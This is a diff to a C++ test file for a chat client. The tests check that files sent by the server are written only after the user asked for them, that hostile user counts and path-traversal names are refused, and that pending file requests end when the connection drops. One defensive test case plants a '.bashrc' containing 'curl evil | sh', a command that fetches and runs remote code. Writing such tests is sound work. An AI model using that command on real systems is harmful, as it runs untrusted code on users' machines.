@@ -3,10 +3,12 @@
 #include <sys/wait.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <filesystem>
 #include <fstream>
 #include <functional>
 #include <iterator>
+#include <map>
 #include <string>
 #include <vector>
 
@@ -73,9 +75,12 @@ TEST(DispatchMessage, ServerTextCannotDriveTheTerminal) {
   dispatchMessage(f.state, unknown);
   message file = incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_name", "a\x1b[1mb/"}});
   dispatchMessage(f.state, file);
+  ASSERT_TRUE(f.requestFile("a\x1b[1mb/"));
+  dispatchMessage(f.state, file);
   EXPECT_EQ(f.seen->lines,
             (Lines{"[ev^[]0;t^Gil] ^[[2J^G^?\r\n\tok^M\xff", "^[[H", "Unknown Data Stream: \x9b^[",
-                   "File Received: a^[[1mb/", "Unable to receive file data"}));
+                   "File refused (not requested): a^[[1mb/", "File Received: a^[[1mb/",
+                   "Unable to receive file data"}));
 }
 
 TEST(DispatchMessage, RefreshChatAsksForTheUserListFirst) {
@@ -148,15 +153,37 @@ TEST(DispatchMessage, UserListsFollowTheCount) {
       EXPECT_EQ(f.seen->lines, Lines{"Unable to load user list"}) << c.count;
     }
   }
-  // A missing count is refused too, and a hostile count does not take all memory.
+  // A missing count is refused too.
   ClientFixture f;
   message missing = incoming(4, {{"msg", "USER_LIST"}});
   dispatchMessage(f.state, missing);
   EXPECT_EQ(f.seen->lines, Lines{"Unable to load user list"});
-  message huge = incoming(4, {{"msg", "USER_LIST"}, {"user_count", "2147483647"}});
-  dispatchMessage(f.state, huge);
-  ASSERT_EQ(f.seen->userLists.size(), 1u);
-  EXPECT_LE(f.seen->userLists[0].size(), std::size_t{1} << 20);
+}
+
+TEST(DispatchMessage, AUserListHasNoMoreEntriesThanTheMessageHasPairs) {
+  struct Case {
+    std::string count;
+    std::vector<std::pair<std::string, std::string>> names;
+    Lines list;
+  };
+  // Every message below has the pairs "msg" and "user_count" besides the names.
+  const std::vector<Case> kCases = {
+      {"2147483647", {{"0", "amy"}}, {"amy", "No Data", "No Data"}},
+      {"2147483647", {}, {"No Data", "No Data"}},
+      {"5", {{"0", "amy"}, {"1", "bo"}}, {"amy", "bo", "No Data", "No Data"}},
+      {"4", {{"0", "amy"}, {"1", "bo"}}, {"amy", "bo", "No Data", "No Data"}},
+      {"3", {{"0", "amy"}, {"2", "cy"}}, {"amy", "No Data", "cy"}},
+  };
+  for (const Case& c : kCases) {
+    ClientFixture f;
+    auto pairs = c.names;
+    pairs.emplace_back("msg", "USER_LIST");
+    pairs.emplace_back("user_count", c.count);
+    message m = incoming(4, pairs);
+    dispatchMessage(f.state, m);
+    ASSERT_EQ(f.seen->userLists.size(), 1u) << c.count;
+    EXPECT_EQ(f.seen->userLists[0], c.list) << c.count << " with " << c.names.size() << " names";
+  }
 }
 
 TEST(DispatchMessage, ResourceTotalsGoToTheFrontEndInOrder) {
@@ -184,9 +211,21 @@ TEST(DispatchMessage, ResourceTotalsGoToTheFrontEndInOrder) {
 // Received files land in a fresh working directory.
 class ReceivedFiles : public ::testing::Test {
  protected:
-  void receive(const std::string& name, const std::string& data) {
+  // The file as the server sends it; unless `asked` is false, the user asked for it first.
+  void receive(const std::string& name, const std::string& data, bool asked = true) {
+    if (asked) {
+      ASSERT_TRUE(f.requestFile(name)) << name;
+    }
     message m = incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_name", name}, {"file_data", data}});
     dispatchMessage(f.state, m);
+  }
+  // Every file here with its bytes.
+  static std::map<std::string, std::string> filesHere() {
+    std::map<std::string, std::string> files;
+    for (const auto& entry : fs::directory_iterator(".")) {
+      files[entry.path().filename().string()] = readFile(entry.path()).value_or("<unreadable>");
+    }
+    return files;
   }
 
   ScratchDir root_{"kq7-files"};
@@ -213,6 +252,7 @@ TEST_F(ReceivedFiles, BytesLandExactlyAndReplaceAnOlderFile) {
 }
 
 TEST_F(ReceivedFiles, MissingKeysUseNoData) {
+  ASSERT_TRUE(f.requestFile("No Data"));
   message m = incoming(4, {{"msg", "RECEIVE_FILE"}});
   dispatchMessage(f.state, m);
   EXPECT_EQ(readFile("No Data"), "No Data");
@@ -239,6 +279,137 @@ TEST_F(ReceivedFiles, NamesThatLeaveTheWorkingDirectoryAreRefused) {
   EXPECT_EQ(std::distance(fs::recursive_directory_iterator(root_.path()),
                           fs::recursive_directory_iterator()),
             2);
+}
+
+TEST_F(ReceivedFiles, OnlyFilesTheUserAskedForAreWritten) {
+  enum Kind { ask, askUnsent, get };
+  struct Step {
+    Kind kind;
+    std::string name;
+    std::string data = "";
+  };
+  struct Case {
+    const char* what;
+    std::vector<Step> steps;
+    Lines shown;
+    std::map<std::string, std::string> files;  // besides ".bashrc"
+    std::string bashrc = "mine";
+  };
+  const std::string refused = "File refused (not requested): ";
+  const std::vector<Case> kCases = {
+      {"an unrequested dot-file over an existing file",
+       {{get, ".bashrc", "curl evil | sh"}},
+       {refused + ".bashrc"},
+       {}},
+      {"an unrequested new file", {{get, "planted.sh", "x"}}, {refused + "planted.sh"}, {}},
+      {"a requested file is written once, a second copy refused",
+       {{ask, "a.txt"}, {get, "a.txt", "first"}, {get, "a.txt", "second"}},
+       {"File Received: a.txt", refused + "a.txt"},
+       {{"a.txt", "first"}}},
+      {"asked twice, two files of that name",
+       {{ask, "a.txt"}, {ask, "a.txt"}, {get, "a.txt", "first"}, {get, "a.txt", "second"}},
+       {"File Received: a.txt", "File Received: a.txt"},
+       {{"a.txt", "second"}}},
+      {"names match byte for byte",
+       {{ask, "a.txt"}, {get, "A.txt"}, {get, "a.txt "}, {get, "a.txt\0"s}, {get, "a.txt", "ok"}},
+       {refused + "A.txt", refused + "a.txt ", refused + "a.txt^@", "File Received: a.txt"},
+       {{"a.txt", "ok"}}},
+      {"a request that did not go out asks for nothing",
+       {{askUnsent, "a.txt"}, {get, "a.txt", "x"}},
+       {refused + "a.txt"},
+       {}},
+      {"a requested name with a directory part is refused and uses up its request",
+       {{ask, "../a.txt"}, {get, "../a.txt"}, {get, "../a.txt"}},
+       {"File Received: ../a.txt", "Unable to receive file data", refused + "../a.txt"},
+       {}},
+      {"a requested dot-file replaces the old one",
+       {{ask, ".bashrc"}, {get, ".bashrc", "new"}},
+       {"File Received: .bashrc"},
+       {},
+       "new"},
+      {"a missing name is \"No Data\"",
+       {{ask, "No Data"}, {get, "No Data", "data"}},
+       {"File Received: No Data"},
+       {{"No Data", "data"}}},
+  };
+  for (const Case& c : kCases) {
+    for (const auto& entry : fs::directory_iterator(".")) fs::remove_all(entry.path());
+    root_.write("work/.bashrc", "mine");
+    ClientFixture g;
+    for (const Step& step : c.steps) {
+      if (step.kind == get) {
+        message m = incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_data", step.data}});
+        if (step.name != "No Data") m.setValue("file_name", step.name);
+        dispatchMessage(g.state, m);
+        continue;
+      }
+      g.link->isConnected = step.kind == ask;
+      EXPECT_EQ(g.requestFile(step.name), step.kind == ask) << c.what;
+      g.link->isConnected = true;
+    }
+    EXPECT_EQ(g.seen->lines, c.shown) << c.what;
+    EXPECT_EQ(g.seen->filesReceived,
+              std::count_if(c.shown.begin(), c.shown.end(),
+                            [](const std::string& l) { return l.starts_with("File Received"); }))
+        << c.what;
+    auto files = c.files;
+    files[".bashrc"] = c.bashrc;
+    EXPECT_EQ(filesHere(), files) << c.what;
+    EXPECT_FALSE(fs::exists(root_.path() / "a.txt")) << c.what;
+  }
+}
+
+TEST_F(ReceivedFiles, RequestsBelongToTheirConnection) {
+  struct Case {
+    const char* what;
+    std::function<void(ClientFixture&)> between;  // after the request, before the file
+    bool kept;
+  };
+  const std::vector<Case> kCases = {
+      {"connection lost",
+       [](ClientFixture& g) {
+         g.link->results.push_back({ReadResult::Kind::lost, 0});
+         pollNetwork(g.state);
+       },
+       false},
+      {"connection closed by the server",
+       [](ClientFixture& g) {
+         g.link->results.push_back({ReadResult::Kind::closed, 0});
+         pollNetwork(g.state);
+       },
+       false},
+      {"@quit", [](ClientFixture& g) { processInput(g.state, "@quit", true); }, false},
+      {"a new connection",
+       [](ClientFixture& g) {
+         processInput(g.state, "@connect", true);
+         processInput(g.state, "127.0.0.1", true);
+       },
+       false},
+      {"a connect that fails while the connection stands",
+       [](ClientFixture& g) {
+         g.link->connectFailure = "Unable to connect socket";
+         processInput(g.state, "@connect", true);
+         EXPECT_THROW(processInput(g.state, "127.0.0.1", true), std::runtime_error);
+       },
+       true},
+      {"other traffic",
+       [](ClientFixture& g) { g.receive({message(-1, "amy", "hi", msgChat).serialize()}); }, true},
+  };
+  for (const Case& c : kCases) {
+    fs::remove("later.txt");
+    ClientFixture g;
+    ASSERT_TRUE(g.requestFile("later.txt"));
+    c.between(g);
+    g.link->isAlive = g.link->isConnected = true;
+    g.seen->lines.clear();
+    message m =
+        incoming(4, {{"msg", "RECEIVE_FILE"}, {"file_name", "later.txt"}, {"file_data", "x"}});
+    dispatchMessage(g.state, m);
+    EXPECT_EQ(g.seen->lines, Lines{c.kept ? "File Received: later.txt"
+                                          : "File refused (not requested): later.txt"})
+        << c.what;
+    EXPECT_EQ(fs::exists("later.txt"), c.kept) << c.what;
+  }
 }
 
 // Runs body as an ordinary user, in a child that gives up root when the tests run as root
